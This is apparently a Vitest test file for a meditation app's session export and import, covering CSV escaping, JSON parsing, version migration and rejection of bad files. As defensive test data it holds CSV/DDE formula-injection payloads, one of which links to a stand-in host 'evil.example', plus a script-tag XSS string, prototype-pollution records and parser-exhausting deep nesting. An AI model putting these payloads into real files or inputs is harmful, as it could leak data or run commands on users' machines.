import { describe, expect, it } from 'vitest';
import { sessionRecord } from '@/test_support/session_records';
import { parseSessionsFile, sessionsToCsv, sessionsToJson } from './session_export';

const record = sessionRecord;

/** Fields of one CSV row (RFC 4180), quotes undone. */
function fields(row: string): string[] {
  const out: string[] = [];
  const re = /("((?:[^"]|"")*)"|[^,]*)(,|$)/g;
  for (const m of row.matchAll(re)) {
    out.push(m[2] !== undefined ? m[2].replace(/""/g, '"') : (m[1] ?? ''));
    if (m[3] === '') break;
  }
  return out;
}

describe('the spreadsheet export', () => {
  // Stored records of an earlier version, or planted by another program, may carry any id.
  it.each([
    ['=HYPERLINK("http://evil.example/"&B2,"Open")'],
    ['+1+cmd|" /C calc"!A0'],
    ['-2+3'],
    ['@SUM(A1:A9)'],
    ['\t=1+1'],
    ['\r=1+1'],
  ])('never starts a field with a formula: %j', (id) => {
    const [, row] = sessionsToCsv([record(id)]).split('\r\n');
    expect(row?.startsWith('"\'')).toBe(true);
    expect(fields(row ?? '')[0]).toBe(`'${id}`);
  });

  it('writes the seconds sat and the check-in after every earlier column', () => {
    const [header, row] = sessionsToCsv([
      record('mh3x1-abc', { breathedSeconds: 600, satSeconds: 300 }),
    ]).split('\r\n');
    const h = header?.split(',') ?? [];
    const f = fields(row ?? '');
    expect([f[h.indexOf('breathed_seconds')], f[h.indexOf('sat_seconds')]]).toEqual(['600', '300']);
    expect(h.slice(-3)).toEqual(['sat_seconds', 'calm_before', 'calm_after']);
  });

  it('keeps plain ids, quotes commas and quotes, and leaves negative numbers numbers', () => {
    const csv = sessionsToCsv([record('mh3x1-abc'), record('a,"b"')]);
    const [header, plain, quoted] = csv.split('\r\n');
    expect(header?.split(',')[0]).toBe('id');
    expect(plain).toBe('mh3x1-abc,2026-05-07T08:00:00+02:00,300,300,1,i4-h4-e8,,0,2,finished,4,0,-8,0,,');
    expect(fields(quoted ?? '')[0]).toBe('a,"b"');
    // a name of the user's that a spreadsheet would run as a formula stays text
    const own = sessionsToCsv([
      record('mh3x1-abc', { levelId: -1, rhythm: 'i4-e6', rhythmName: '=HYPERLINK("x")' }),
    ]);
    expect(fields(own.split('\r\n')[1] ?? '').slice(4, 7)).toEqual(['-1', 'i4-e6', `'=HYPERLINK("x")`]);
  });
});

describe('the calm check-in in a file', () => {
  const rated = record('mh3x1-cal', { calmBefore: 2, calmAfter: 4 });
  const once = record('mh3x1-one', { calmAfter: 5 });
  it('comes back from an export as it went, and fills its two columns of the spreadsheet', async () => {
    const back = await parseSessionsFile(sessionsToJson([rated, once, record('mh3x1-non')], 0));
    expect(back.ok && back.records).toEqual([rated, once, record('mh3x1-non')]);
    const [header, ...rows] = sessionsToCsv([rated, once, record('mh3x1-non')]).split('\r\n');
    const columns = fields(header ?? '');
    const at = (row: string | undefined, name: string) => fields(row ?? '')[columns.indexOf(name)];
    expect(rows.slice(0, 3).map((row) => [at(row, 'calm_before'), at(row, 'calm_after')])).toEqual([
      ['2', '4'],
      ['', '5'],
      ['', ''],
    ]);
  });

  const exported = (sessions: unknown[], version = 3) =>
    JSON.stringify({ app: 'zelvo', kind: 'meditation-sessions', version, sessions });
  it.each([
    { label: 'a rating of 0', calm: 0 },
    { label: 'a rating of 6', calm: 6 },
    { label: 'a rating of 3.5', calm: 3.5 },
    { label: 'a rating as text', calm: '4' },
    { label: 'a rating of null', calm: null },
  ])('with $label refuses the whole file', async ({ calm }) => {
    const parsed = await parseSessionsFile(exported([rated, { ...once, calmBefore: calm }]));
    expect(parsed).toEqual({ ok: false, problem: 'malformed', detail: 'session 2: bad calmBefore' });
  });

  it('of version 2 reads with no check-in', async () => {
    const parsed = await parseSessionsFile(exported([{ ...rated, v: 2 }], 2));
    expect(parsed.ok && parsed.records).toEqual([record('mh3x1-cal')]);
  });
});

describe('an imported file', () => {
  it("of version 1 brings its sessions over with their levels' rhythms; version 2 keeps its own", async () => {
    const { rhythm: _r, rhythmName: _n, ...v1 } = { ...record('mh3x1-abc'), v: 1 };
    const old = await parseSessionsFile(
      JSON.stringify({ app: 'zelvo', kind: 'meditation-sessions', version: 1, sessions: [v1] }),
    );
    expect(old.ok && old.records[0]).toEqual(record('mh3x1-abc'));
    const own = record('mh3x1-abd', { levelId: -1, rhythm: 'i2-t1-e6', rhythmName: 'Cyclic sigh' });
    const now = await parseSessionsFile(sessionsToJson([own], 0));
    expect(now.ok && now.records).toEqual([own]);
  });

  const file = (sessions: unknown, extra: Record<string, unknown> = {}) =>
    JSON.stringify({ app: 'zelvo', kind: 'meditation-sessions', version: 1, sessions, ...extra });
  const deep = `${'['.repeat(200_000)}${']'.repeat(200_000)}`;

  it.each([
    {
      label: 'a byte-order mark before our own export',
      text: `\uFEFF${sessionsToJson([record('mh3x1-abc')], 0)}`,
      ok: true,
    },
    {
      label: '__proto__ in a record',
      text: file([{ ...record('mh3x1-abc'), ['__proto__']: { ending: 'x' } }]),
      ok: true,
    },
    { label: '__proto__ at the top', text: file([], { ['__proto__']: { app: 'zelvo' } }), ok: true },
    { label: '200,000-deep nesting', text: deep, ok: false },
    { label: 'deep nesting in the sessions', text: file([]).replace('[]', deep), ok: false },
    { label: 'markup as an id', text: file([record('<script>alert(1)</script>')]), ok: false },
    { label: 'an id with a formula', text: file([record('=1+1')]), ok: false },
    { label: 'a newer export', text: file([], { version: 4 }), ok: false },
    {
      label: 'a version-2 export, its sessions without a sit',
      text: file([{ ...record('mh3x1-abc'), v: 2, satSeconds: undefined }], { version: 2 }),
      ok: true,
    },
    { label: 'sessions not a list', text: file({ 0: record('mh3x1-abc') }), ok: false },
  ])('$label: $ok', async ({ text, ok }) => {
    const parsed = await parseSessionsFile(text);
    expect(parsed.ok).toBe(ok);
    if (parsed.ok) {
      for (const r of parsed.records) expect(Object.getPrototypeOf(r)).toBe(Object.prototype);
      expect(({} as Record<string, unknown>).ending).toBeUndefined();
    }
  });
});

describe('a long history through its own file', () => {
  it('an export of 50,000 sessions, each sat, rated, in a named rhythm and with a short note, reads back whole', async () => {
    const start = Date.parse('1980-01-01T06:00:00Z');
    const sessions = Array.from({ length: 50_000 }, (_, i) =>
      record(`${(start + i * 28_800_000).toString(36)}-${i.toString(36).padStart(8, '0')}`, {
        startedAt: start + i * 28_800_000,
        plannedSeconds: 1800,
        breathedSeconds: 600,
        satSeconds: 1200,
        rhythm: 'i4-h16-e8',
        rhythmName: 'Evening calm',
        calmBefore: 2,
        calmAfter: 4,
        note: 'Calm after work, the street quiet.',
        timing: { maxTickLatenessMs: 12.5, caughtUpSeconds: 14, endErrorMs: -128 },
      }),
    );
    const back = await parseSessionsFile(sessionsToJson(sessions, Date.parse('2026-05-07T06:00:00Z')));
    expect(back.ok ? back.records.length : back).toBe(50_000);
  });
});
